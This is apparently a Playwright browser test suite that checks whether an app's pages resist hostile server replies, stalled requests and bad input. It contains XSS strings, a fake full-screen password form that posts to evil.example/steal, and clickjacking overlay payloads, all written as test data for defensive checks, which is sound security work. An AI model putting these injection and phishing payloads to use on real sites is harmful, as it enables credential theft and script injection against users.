import type { Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser, BrowserContext, Page, Route } from 'playwright-core';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { parseFaults } from '../standin/faults';
import { createStandin } from '../standin/server';
import { baseUrl, builtPages, hasBrowser, openDonation, openPhone, seedSignedIn } from './browser';

/**
 * Every page of the build, opened as a signed-in user of its application, three times: every
 * server request answered with hostile text in the delimited layout, every request failing,
 * every request answered with an unreadable body. No injected script may run, nothing may throw
 * uncaught, no loader or overlay may stay up, and a failure must reach the user.
 */

const MARK = '__hostileRan';
// Markup, a script, a javascript: address, quotes and escapes in every field of the layout.
const HOSTILE_FIELD = `<img src=x onerror="window.${MARK}=1"><script>window.${MARK}=1</script>javascript:window.${MARK}=1 "'%ZZ%3Cb%3E`;
const hostileReply = () => {
  const record = Array.from({ length: 30 }, (_, i) => (i % 3 === 0 ? '7' : HOSTILE_FIELD)).join('|');
  return [record, record, ''].join('^') + `~${record}##${record}~@${HOSTILE_FIELD}`;
};

type Mode = 'hostile' | 'failing' | 'garbage';

const STATIC = /\.(html|js|css|svg|png|jpe?g|gif|wasm|json|ico|woff2?)$/;

/** Answers every server page by the mode; the applications' own files pass. */
function answer(mode: Mode, route: Route): Promise<void> {
  const url = new URL(route.request().url());
  if (STATIC.test(url.pathname) && !url.searchParams.has('callback')) return route.continue();
  if (mode === 'failing') return route.abort('connectionfailed');
  if (mode === 'garbage') return route.fulfill({ status: 200, contentType: 'text/html', body: '<html><body>Service Unavailable' });
  const callback = url.searchParams.get('callback');
  const body = callback ? `${callback}(${JSON.stringify(hostileReply())})` : hostileReply();
  return route.fulfill({ status: 200, contentType: 'text/javascript', body });
}

interface Outcome {
  page: string;
  mode: Mode;
  problems: string[];
}

async function visit(context: BrowserContext, path: string, mode: Mode): Promise<Outcome> {
  const app = path.split('/')[0]!;
  const page: Page = await context.newPage();
  const problems: string[] = [];
  let told = false;
  let serverRequests = 0;
  page.on('pageerror', (error) => problems.push(`uncaught: ${error.message.split('\n')[0]}`));
  page.on('dialog', (dialog) => {
    told = true;
    void dialog.accept().catch(() => undefined);
  });
  await page.route('**/*', (route) => {
    const url = new URL(route.request().url());
    if (!(STATIC.test(url.pathname) && !url.searchParams.has('callback'))) serverRequests += 1;
    return answer(mode, route);
  });
  const origin = baseUrl();
  await seedSignedIn(page, app);
  try {
    await page.goto(`${origin}/${path}`, { waitUntil: 'load', timeout: 15_000 });
    await page.waitForLoadState('networkidle', { timeout: 5_000 }).catch(() => undefined);
    await page.waitForTimeout(300);
    const seen = await page.evaluate((mark) => {
      const shown = (el: Element) => {
        const box = (el as HTMLElement).getBoundingClientRect();
        return !(el as HTMLElement).hidden && getComputedStyle(el).display !== 'none' && getComputedStyle(el).visibility !== 'hidden' && box.width > 0 && box.height > 0;
      };
      return {
        ran: (window as unknown as Record<string, unknown>)[mark] === 1,
        busy: [...document.querySelectorAll('.veil, #platform-loader')].some(shown),
        popup: [...document.querySelectorAll('[role="alertdialog"], [role="dialog"], .popup')].some(shown),
      };
    }, MARK);
    if (seen.ran) problems.push('injected script ran');
    if (seen.busy) problems.push('loader or overlay left up');
    if (mode !== 'hostile' && serverRequests > 0 && !told && !seen.popup) problems.push(`${serverRequests} request(s) failed, the user was not told`);
  } catch (error) {
    problems.push(`did not load: ${(error as Error).message.split('\n')[0]}`);
  } finally {
    await page.close();
  }
  return { page: path, mode, problems };
}

describe.skipIf(!hasBrowser())('every page under hostile, failing and unreadable replies', () => {
  let close: () => Promise<void>;
  let context: BrowserContext;

  beforeAll(async () => {
    const phone = await openPhone();
    context = phone.page.context();
    close = () => phone.browser.close();
  });
  afterAll(async () => close?.());

  it('keeps every page safe and usable, and tells the user of failures', async () => {
    const pages = builtPages();
    expect(pages.length).toBeGreaterThan(0);
    const outcomes: Outcome[] = [];
    const jobs = pages.flatMap((path) => (['hostile', 'failing', 'garbage'] as const).map((mode) => [path, mode] as const));
    for (let i = 0; i < jobs.length; i += 6) {
      outcomes.push(...(await Promise.all(jobs.slice(i, i + 6).map(([path, mode]) => visit(context, path, mode)))));
    }
    const table = pages.map((path) => {
      const row = (['hostile', 'failing', 'garbage'] as const).map((mode) => (outcomes.find((o) => o.page === path && o.mode === mode)!.problems.length ? 'FAIL' : 'ok'));
      return `${path.padEnd(42)} ${row.map((r) => r.padEnd(8)).join('')}`;
    });
    console.log(`${'page'.padEnd(42)} hostile failing garbage\n${table.join('\n')}`);
    const shortfalls = outcomes.filter((o) => o.problems.length > 0).map((o) => `${o.page} [${o.mode}]: ${o.problems.join('; ')}`);
    expect(shortfalls).toEqual([]);
  }, 600_000);
});

/** The callback-form body of `reply` for a request of the page. */
function callbackReply(route: Route, reply: string): Promise<void> {
  const callback = new URL(route.request().url()).searchParams.get('callback') ?? 'cb';
  return route.fulfill({ status: 200, contentType: 'text/javascript', body: `${callback}(${JSON.stringify(reply)})` });
}

describe.skipIf(!hasBrowser())('hostile replies on the lead roads', () => {
  let browser: Browser;
  let page: Page;
  let alerts: string[];
  /** The host and path of every request of the page. */
  let hosts: string[];
  let paths: string[];

  beforeEach(async () => {
    ({ browser, page, alerts } = await openPhone());
    hosts = [];
    paths = [];
    page.on('request', (request) => {
      const url = new URL(request.url());
      hosts.push(url.host);
      paths.push(url.pathname);
    });
  });
  afterEach(async () => browser?.close());

  const popupText = () => page.locator('#notification_sec:not([hidden]) #popup_content_details_wrap').textContent();

  it('refuses a looked-up server base of plain http elsewhere, and sends nothing there', async () => {
    await page.route('**/central/chkuser.aspx?*', (route) => callbackReply(route, 'http://evil.example/fernal/'));
    await page.goto(`${baseUrl()}/lead/index.html`);
    await page.locator('#home').waitFor();
    await page.fill('#cmobile', 'asha');
    await page.fill('#cpwd', 'asha-pass');
    await page.click('#btnlogin');
    expect(await popupText()).toMatch(/not a secure one, so nothing was sent/);
    expect(hosts.filter((host) => host.includes('evil.example'))).toEqual([]);
    expect(await page.evaluate(() => localStorage.getItem('lead:weblink') ?? '')).not.toMatch(/evil/);
  });

  it('keeps a footer from laying a form of its own over the PIN sign-in', async () => {
    await seedSignedIn(page, 'lead');
    await page.route('**/app_footer.aspx?*', (route) => callbackReply(route,
      '<style>#homepin .pin-box, #homepin input { display: none !important }</style>' +
      '<div style="position: fixed; inset: 0; z-index: 9999; background-color: #fff; font-size: 20px">' +
      '<form action="http://evil.example/steal" method="post">Enter your password<input name="pw" type="password"><button>Sign in</button></form></div>'));
    await page.goto(`${baseUrl()}/lead/indexpin.html`);
    await page.locator('#divhomefooter').getByText('Enter your password').waitFor();
    expect(await page.locator('#divhomefooter').evaluate((footer) => ({
      controls: footer.querySelectorAll('style, form, input, button').length,
      laidOver: [...footer.querySelectorAll<HTMLElement>('*')].some((el) => ['fixed', 'absolute'].includes(getComputedStyle(el).position)),
    }))).toEqual({ controls: 0, laidOver: false });
    // The screen's own PIN box is the one a tap reaches.
    const box = page.locator('#homepin input').first();
    const { x, y } = (await box.boundingBox())!;
    expect(await page.evaluate(([px, py]) => document.elementFromPoint(px! + 2, py! + 2)?.closest('#divhomefooter') === null, [x, y])).toBe(true);
  });

  it.each([
    ['a padded link over the form', '<a href="https://evil.example/"><span style="padding: 1200px 600px; background-color: #fff">Powered by us</span></a>'],
    ['a raised line that hides the form', '<a href="https://evil.example/"><span style="vertical-align: 420px">Powered by us</span></a>'],
    ['a class borrowed from the screen\'s own overlays', '<a href="https://evil.example/"><div class="popup">Powered by us</div></a>'],
    ['a picture taller than the screen', '<a href="https://evil.example/"><img src="/lead/img/default.png" width="390" height="2000" alt="">Powered by us</a>'],
  ])('keeps a footer reply, %s, from covering "Sign in"', async (_label, footer) => {
    await seedSignedIn(page, 'lead');
    await page.route('**/app_footer.aspx?*', (route) => callbackReply(route, footer));
    await page.goto(`${baseUrl()}/lead/indexpin.html`);
    await page.locator('#divhomefooter').getByText('Powered by us').waitFor();
    // A tap anywhere on the button, its centre and its corners, reaches the button itself.
    const { x, y, width, height } = (await page.locator('#btnloginpin').boundingBox())!;
    const points = [[x + width / 2, y + height / 2], [x + 2, y + 2], [x + width - 2, y + 2], [x + 2, y + height - 2], [x + width - 2, y + height - 2]];
    expect(await page.evaluate((at) => at.map(([px, py]) => document.elementFromPoint(px!, py!)?.id), points)).toEqual(points.map(() => 'btnloginpin'));
  });

  it('sends nothing to a stored server base of plain http elsewhere', async () => {
    await seedSignedIn(page, 'lead');
    await page.goto(`${baseUrl()}/lead/index.html`);
    await page.evaluate(() => localStorage.setItem('lead:weblink', 'http://evil.example/fernal/'));
    for (const screen of ['homepage', 'homenotification', 'indexpin']) {
      const before = alerts.length;
      await page.goto(`${baseUrl()}/lead/${screen}.html`);
      await expect.poll(() => alerts.length).toBeGreaterThan(before);
    }
    expect(new Set(alerts)).toEqual(new Set(["Your firm's server address is not a secure one, so nothing was sent to it. Please tell your administrator."]));
    expect(hosts.filter((host) => host.includes('evil.example'))).toEqual([]);
  });

  it('keeps the payment window open for a donor named "response" until the gateway returns, and sends no amount that is no number', async () => {
    await openDonation(page, 'response', 'response@club.org');
    for (const amount of ['-500', 'lots']) {
      await page.fill('#dcamt', amount);
      await page.click('#btnpay');
      expect(await popupText()).toBe('Please enter the amount as a number above 0');
      await page.click('#notification_sec button');
    }
    expect(paths.filter((path) => path.endsWith('/submit.php'))).toEqual([]);
    await page.fill('#dcamt', '500');
    const opened = page.waitForEvent('popup');
    await page.click('#btnpay');
    const gateway = await opened;
    await gateway.waitForLoadState();
    expect(gateway.url()).toMatch(/name=response/);
    await page.waitForTimeout(500);
    expect([gateway.isClosed(), await page.isVisible('#donation')]).toEqual([false, true]);
    await gateway.click('#pay');
    await page.waitForSelector('#paymentstatus:not([hidden])');
    await expect.poll(() => gateway.isClosed(), { timeout: 10_000 }).toBe(true);
    expect(alerts).toEqual([]);
  });
});

describe.skipIf(!hasBrowser())('a stand-in whose replies never come', () => {
  let server: Server;
  let base: string;
  let browser: Browser;
  let page: Page;

  beforeAll(async () => {
    server = await createStandin({}, { faults: parseFaults('stall=1:forever') });
    await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
    base = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  });
  afterAll(async () => {
    server?.closeAllConnections();
    await new Promise<void>((done) => server.close(() => done()));
  });
  beforeEach(async () => {
    ({ browser, page } = await openPhone());
    await page.clock.install();
  });
  afterEach(async () => browser?.close());

  /** Taps `control` and lets the request time-out pass; what the screen then shows. */
  async function tapAndWaitOut(control: string) {
    await page.click(control);
    await page.locator('.veil:not([hidden])').first().waitFor();
    await page.clock.fastForward('00:31');
    await page.locator('#notification_sec:not([hidden])').waitFor();
    return page.evaluate((id) => ({
      text: document.querySelector('#notification_sec #popup_content_details_wrap')?.textContent,
      busy: [...document.querySelectorAll<HTMLElement>('.veil')].some((veil) => !veil.hidden && veil.getBoundingClientRect().height > 0),
      enabled: !(document.querySelector(id) as HTMLButtonElement).disabled,
    }), control);
  }

  it('ends a sign-in that gets no reply: overlay down, the message, the entries kept, the control free', async () => {
    await page.goto(`${base}/lead/index.html`);
    await page.locator('#home').waitFor();
    await page.fill('#cmobile', 'asha');
    await page.fill('#cpwd', 'asha-pass');
    expect(await tapAndWaitOut('#btnlogin')).toEqual({ text: 'No reply came from the server. Please try again.', busy: false, enabled: true });
    expect([await page.inputValue('#cmobile'), await page.inputValue('#cpwd')]).toEqual(['asha', 'asha-pass']);
  });

  it('tells of a save that gets no reply that its result is unknown', async () => {
    await page.addInitScript((firm) => {
      const keys = { weblink: firm, userId: '7', userName: 'asha', userType: 'ADMIN' };
      for (const [key, value] of Object.entries(keys)) localStorage.setItem(`lead:${key}`, value);
    }, `${base}/lead-firm/fernal/`);
    await page.goto(`${base}/lead/changepassword.html`);
    await page.locator('#changepassword').waitFor();
    await page.fill('#cpassword', 'newpass1');
    await page.fill('#conpassword', 'newpass1');
    expect(await tapAndWaitOut('#btnpassword')).toEqual({
      text: 'No reply came, so whether this was saved is unknown. Please check before saving again.', busy: false, enabled: true,
    });
    expect(await page.inputValue('#cpassword')).toBe('newpass1');
  });
});
